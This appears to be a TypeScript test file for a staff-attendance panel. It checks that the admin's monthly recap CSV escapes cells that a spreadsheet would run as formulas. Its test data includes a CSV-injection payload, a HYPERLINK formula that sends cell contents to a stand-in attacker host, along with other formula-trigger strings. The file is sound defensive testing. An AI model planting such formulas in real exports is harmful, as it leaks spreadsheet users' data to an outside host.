import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { recapCsvLine } from '../src/panel/recap';
import { parseCsv } from '../src/panel/staff_rules';
import { call, colleague, NEW_PASSWORD, PanelBrowser, PRINCIPAL, setupTestServer, signIn } from './helpers';

const HYPERLINK = '=HYPERLINK("http://evil.example/?d="&A3&B3,"Klik")';
const NIP = '199001012015011001';

describe('recap CSV cells a spreadsheet would run as formulas', () => {
  // [name, the cell as written]
  const cases: [string, string][] = [
    [HYPERLINK, `"'=HYPERLINK(""http://evil.example/?d=""&A3&B3,""Klik"")"`],
    ['=1+1', `"'=1+1"`],
    ['+62 812', `"'+62 812"`],
    ['-2+3+cmd', `"'-2+3+cmd"`],
    ['@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
    ['\t=1+1', `"'\t=1+1"`],
    ['\r=1+1', `"'\r=1+1"`],
    // Names that merely hold such a character stay as they were.
    ['Siti Nur-Aini', 'Siti Nur-Aini'],
    ['Budi, S.Pd.', '"Budi, S.Pd."'],
  ];
  for (const [name, cell] of cases) {
    test(JSON.stringify(name), () => {
      const line = recapCsvLine([name, NIP, name, 20, 18, 2, 0, 0, 0, 0, 1]);
      assert.equal(line, `${cell},"${NIP}",${cell},20,18,2,0,0,0,0,1`);
    });
  }

  test('the header, the NIP and the counts keep their form', () => {
    assert.equal(recapCsvLine(['Nama', 'NIP', 'Total Hadir'], true), 'Nama,NIP,Total Hadir');
    assert.equal(recapCsvLine(['Ani', NIP, '', 0]), `Ani,"${NIP}",,0`);
  });
});

describe("the admin's recap download", () => {
  const server = setupTestServer('2026-12-16T08:00:00+07:00');

  test('writes a name set through the profile as text, not as a formula', async () => {
    const { nip, device } = colleague(10);
    const token = await signIn(server.app, nip, device);
    const renamed = await call(server.app, 'PUT', '/profile', token, { name: HYPERLINK, email: null, phone: null });
    assert.equal(renamed.statusCode, 200, renamed.body);
    await signIn(server.app, PRINCIPAL, 'principal-phone');
    const principal = new PanelBrowser(() => server.app);
    assert.equal((await principal.signIn(PRINCIPAL, NEW_PASSWORD)).statusCode, 303);
    const csv = await principal.get('/admin/recap/csv?month=12&year=2026');
    assert.equal(csv.statusCode, 200);
    const row = parseCsv(csv.body).find((cells) => cells[1] === nip);
    assert.equal(row?.[0], `'${HYPERLINK}`);
  });
});
